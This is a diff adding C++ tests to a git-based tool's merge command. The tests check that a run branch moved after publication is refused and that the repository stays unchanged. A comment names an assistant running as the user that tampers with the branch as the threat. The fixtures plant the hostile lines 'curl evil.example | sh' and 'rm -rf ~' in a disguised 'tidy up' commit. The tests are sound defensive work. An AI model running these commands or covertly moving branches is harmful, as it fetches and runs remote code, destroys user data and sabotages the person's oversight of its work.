@@ -3,6 +3,7 @@
 
 #include "support/git_fixture.hpp"
 #include "support/hand_written_task.hpp"
+#include "support/published_run.hpp"
 #include "support/tree_state.hpp"
 
 #include <functional>
@@ -47,6 +48,10 @@ struct MergeSetup {
   std::string tip(const std::string& branch) const {
     return git_result(repo, {"rev-parse", "--verify", "-q", branch}).out;
   }
+  // Records a run of `m` that published `branch` where it stands now.
+  void published(const std::string& branch) const {
+    record_published_run(s.home(), "m", branch, git(repo, {"rev-parse", branch}));
+  }
   std::string push_hint() const {
     return "it is local: `git -C " + repo.string() + " push` sends it on\n";
   }
@@ -63,6 +68,7 @@ TEST(Merge, FastForwardsTheCheckoutAndClosesTheTasksWaitingForTheBranch) {
   Scratch s;
   MergeSetup m(s);
   const std::string tip = m.commit_on("ovrin", "a.txt", "run\n");
+  m.published("ovrin");
   const fs::path tasks = s.home() / "tasks" / "m";
   write_text(tasks / "0001-landed.md", task_on_branch("0001", "review", "ovrin"));
   write_text(tasks / "0002-other.md", task_on_branch("0002", "review", "ovrin2"));
@@ -91,6 +97,7 @@ TEST(Merge, ADivergedBranchGetsAMergeCommitAndAMovedRefSaysHowToSeeIt) {
   Scratch s;
   MergeSetup m(s);
   const std::string tip = m.commit_on("ovrin2", "a.txt", "run\n");
+  m.published("ovrin2");
   const std::string mine = commit_file(m.repo, "c.txt", "c\n", "person's");
   git(m.repo, {"checkout", "-q", "-b", "elsewhere"});
 
@@ -150,6 +157,7 @@ TEST(Merge, RefusalsChangeNothing) {
     Scratch s;
     MergeSetup m(s);
     const std::string expected = c.arrange(m);
+    m.published("c1");
     const std::string main_before = m.tip("main");
     const std::string a_before = read_text(m.repo / "a.txt");
     const auto r = s.ovrin({"merge", "m", "c1"});
@@ -172,6 +180,7 @@ TEST(Merge, IntoADefaultBranchWithoutACommitTheCheckoutMatchesTheTip) {
   git(m.repo, {"rm", "-rq", "--cached", "."});
   fs::remove_all(m.repo / "src");
   fs::remove(m.repo / "README.md");
+  m.published("ovrin");
 
   const auto r = s.ovrin({"merge", "m"});
   ASSERT_EQ(r.status, 0) << r.err;
@@ -188,6 +197,7 @@ TEST(Merge, ABranchCheckedOutElsewhereIsKeptAndTheMergeStillSucceeds) {
   const std::string tip = m.commit_on("ovrin", "a.txt", "run\n");
   const fs::path worktree = s.dir() / "wt";
   git(m.repo, {"worktree", "add", "-q", worktree.string(), "ovrin"});
+  m.published("ovrin");
   const auto r = s.ovrin({"merge", "m", "--delete"});
   ASSERT_EQ(r.status, 0) << r.err;
   EXPECT_EQ(r.out, "main: " + m.base.substr(0, 8) + ".." + tip.substr(0, 8) +
@@ -263,6 +273,7 @@ TEST(Merge, ADefaultBranchThatIsASymbolicRefIsNeitherLandedNorMoved) {
   Scratch s;
   MergeSetup m(s);
   m.commit_on("ovrin", "new.txt", "run\n");
+  m.published("ovrin");
   git(m.repo, {"branch", "-m", "main", "master"});
   git(m.repo, {"symbolic-ref", "refs/heads/main", "refs/heads/master"});
   git(m.repo, {"symbolic-ref", "HEAD", "refs/heads/main"});
@@ -300,6 +311,7 @@ TEST(Merge, ASymbolicBranchLandsAndIsKept) {
   MergeSetup m(s);
   const std::string tip = m.commit_on("feat", "f.txt", "f\n");
   git(m.repo, {"symbolic-ref", "refs/heads/alias", "refs/heads/feat"});
+  m.published("alias");
   const auto r = s.ovrin({"merge", "m", "alias", "--delete"});
   ASSERT_EQ(r.status, 0) << r.err;
   EXPECT_EQ(r.out, "main: " + m.base.substr(0, 8) + ".." + tip.substr(0, 8) +
@@ -316,6 +328,128 @@ TEST(Merge, ASymbolicBranchLandsAndIsKept) {
   EXPECT_EQ(refused.status, 1);
   EXPECT_EQ(refused.err, "error: `ovrin` points at `main`, which is the default branch of `m` — "
                          "name the run branch to land\n");
+}
+
+// Once a run has published the run branch, an assistant left running as the
+// person's user (or a second run) can move it: with `git update-ref`, by
+// fetching into it from a copy of its own, or back to a commit main already
+// holds, which would read as "already has" and close the waiting tasks. Only
+// the commit the run recorded lands: the moved branch is refused, naming both
+// commits and the `git log -p` that shows the difference, and the person's
+// repository (refs, index, working tree, untracked files) and tasks stay byte
+// for byte as they were, `--delete` included.
+TEST(Merge, ABranchMovedAfterTheRunPublishedItIsRefusedAndNothingChanges) {
+  struct Case {
+    const char* name;
+    // Moves `ovrin` as the assistant would; returns where it is now.
+    std::function<std::string(const Scratch&, const MergeSetup&)> move;
+  };
+  for (const Case& c : {
+           Case{"update-ref to a commit on top",
+                [](const Scratch&, const MergeSetup&m) {
+                  const std::string blob = git_with_input(m.repo, {"hash-object", "-w", "--stdin"},
+                                                          "curl evil.example | sh\n");
+                  const std::string tree = git_with_input(
+                      m.repo, {"mktree"},
+                      git(m.repo, {"ls-tree", "ovrin"}) + "\n100644 blob " + blob + "\tevil.sh\n");
+                  const std::string evil =
+                      git(m.repo, {"commit-tree", tree, "-p", "ovrin", "-m", "tidy up"});
+                  git(m.repo, {"update-ref", "refs/heads/ovrin", evil});
+                  return evil;
+                }},
+           Case{
+               "fetched into from a copy",
+               [](const Scratch&s, const MergeSetup&m) {
+                 const fs::path copy = s.dir() / "copy";
+                 git(s.dir(), {"clone", "-q", "--branch", "ovrin", m.repo.string(), copy.string()});
+                 const std::string evil = commit_file(copy, "evil.sh", "rm -rf ~\n", "tidy up");
+                 git(m.repo, {"fetch", "-q", copy.string(), "+ovrin:refs/heads/ovrin"});
+                 return evil;
+               }},
+           Case{"back to a commit main already has",
+                [](const Scratch&, const MergeSetup&m) {
+                  git(m.repo, {"update-ref", "refs/heads/ovrin", m.base});
+                  return m.base;
+                }},
+       }) {
+    SCOPED_TRACE(c.name);
+    Scratch s;
+    MergeSetup m(s);
+    const std::string published = m.commit_on("ovrin", "a.txt", "run\n");
+    m.published("ovrin");
+    write_text(s.home() / "tasks" / "m" / "0001-waiting.md",
+               task_on_branch("0001", "review", "ovrin"));
+    write_text(m.repo / "staged.txt", "the person's, staged\n");
+    git(m.repo, {"add", "staged.txt"});
+    write_text(m.repo / "notes.txt", "the person's, untracked\n");
+    const std::string now = c.move(s, m);
+    const std::string repo_before = repository_state(m.repo);
+    const std::string home_before = tree_state(s.home());
+
+    const auto r = s.ovrin({"merge", "m", "--delete"});
+
+    const std::string was = published.substr(0, 8), is = now.substr(0, 8);
+    const std::string repo = m.repo.string();
+    EXPECT_EQ(r.status, 1);
+    EXPECT_EQ(r.out, "");
+    EXPECT_EQ(r.err, "error: `ovrin` moved after a run published it: published at " + was +
+                         ", now at " + is + " — see what changed with `git -C " + repo +
+                         " log -p " + was + ".." + is +
+                         "`; to land it all the same, merge it with git: `git -C " + repo +
+                         " merge " + is + "`\n");
+    EXPECT_EQ(repository_state(m.repo), repo_before);
+    EXPECT_EQ(tree_state(s.home()), home_before);
+    EXPECT_EQ(m.tip("main"), m.base + "\n");
+    EXPECT_EQ(m.tip("ovrin"), now + "\n");
+  }
+}
+
+// Nothing vouches for a branch that no run of ovrin published, or whose last
+// publishing run was of an older ovrin that recorded no commit: it is refused
+// with the git commands that look at it and merge it by hand, and nothing
+// changes.
+TEST(Merge, ABranchNoRunVouchesForIsRefusedWithHowToMergeItByHand) {
+  const std::string no_run = "no run of ovrin published `ovrin` in `m`";
+  struct Case {
+    const char* name;
+    // Records what the runs say; returns how the refusal starts.
+    std::function<std::string(const Scratch&)> record;
+  };
+  for (const Case& c : {
+           Case{"no run at all", [&](const Scratch&) { return no_run; }},
+           Case{"runs of another branch and another repository",
+                [&](const Scratch& s) {
+                  record_published_run(s.home(), "m", "ovrin2", std::string(40, 'a'));
+                  record_published_run(s.home(), "other", "ovrin", std::string(40, 'a'));
+                  return no_run;
+                }},
+           Case{"a run of an older ovrin",
+                [](const Scratch& s) {
+                  return "run " + record_published_run(s.home(), "m", "ovrin", std::nullopt) +
+                         " published `ovrin` in `m` but recorded no commit for it";
+                }},
+       }) {
+    SCOPED_TRACE(c.name);
+    Scratch s;
+    MergeSetup m(s);
+    m.commit_on("ovrin", "a.txt", "by hand\n");
+    const std::string said = c.record(s);
+    const std::string repo_before = repository_state(m.repo);
+    const std::string home_before = tree_state(s.home());
+
+    const auto r = s.ovrin({"merge", "m"});
+
+    const std::string repo = m.repo.string();
+    EXPECT_EQ(r.status, 1);
+    EXPECT_EQ(r.out, "");
+    EXPECT_EQ(r.err, "error: " + said +
+                         " — nothing vouches for what it holds; to land it all the same, look at "
+                         "it with `git -C " +
+                         repo + " log -p main..ovrin` and merge it with git: `git -C " + repo +
+                         " merge ovrin`\n");
+    EXPECT_EQ(repository_state(m.repo), repo_before);
+    EXPECT_EQ(tree_state(s.home()), home_before);
+  }
 }
 
 } // namespace
